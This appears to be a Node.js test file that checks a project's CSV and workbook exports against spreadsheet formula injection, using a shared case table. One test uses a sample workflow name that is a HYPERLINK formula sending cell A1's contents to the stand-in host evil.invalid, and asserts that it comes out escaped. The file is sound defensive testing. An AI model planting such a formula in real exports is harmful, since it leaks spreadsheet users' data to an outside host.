// Exported spreadsheet cells: the shared case table (tests/shared/spreadsheet_cells.json),
// which the service's exports are checked against too, and the exports that use it.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { spreadsheetText } from '../../public/src/core/spreadsheet_cell.js';
import { buildCsv } from '../../public/src/inventory/csv.js';
import { reportCsv, reportXls } from '../../public/src/reports/report_logic.js';

const cases = JSON.parse(readFileSync(new URL('../shared/spreadsheet_cells.json', import.meta.url)));

test('text read as a formula is neutralised, numbers stay numbers', () => {
  for (const c of cases) assert.equal(spreadsheetText(c.value), c.cell, JSON.stringify(c.value));
  assert.equal(spreadsheetText(undefined), '');
});

test('a workflow named as a formula reaches neither the CSV nor the workbook as one', () => {
  const name = '=HYPERLINK("http://evil.invalid/?d="&A1,"open")';
  const record = {
    summary: {
      label: '2026-11',
      periodType: 'monthly',
      workflows: [{ name, runs: 3, tokens: { total: -4 }, costEst: 0.5 }],
      byModel: [{ model: '@model', providerKey: '+p', tokens: { total: 9 }, costEst: 1 }],
    },
  };
  const csv = reportCsv(record);
  assert.ok(csv.includes('"\'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3","-4"'), csv);
  assert.ok(csv.includes('"\'@model","\'+p","9","1.0000"'), csv);
  const xls = reportXls(record);
  assert.ok(xls.includes('<td>&#39;=HYPERLINK('), xls);
  assert.ok(xls.includes('<td>-4</td>'), xls);
  assert.equal(buildCsv([['-x', -1]]), '"\'-x","-1"');
});
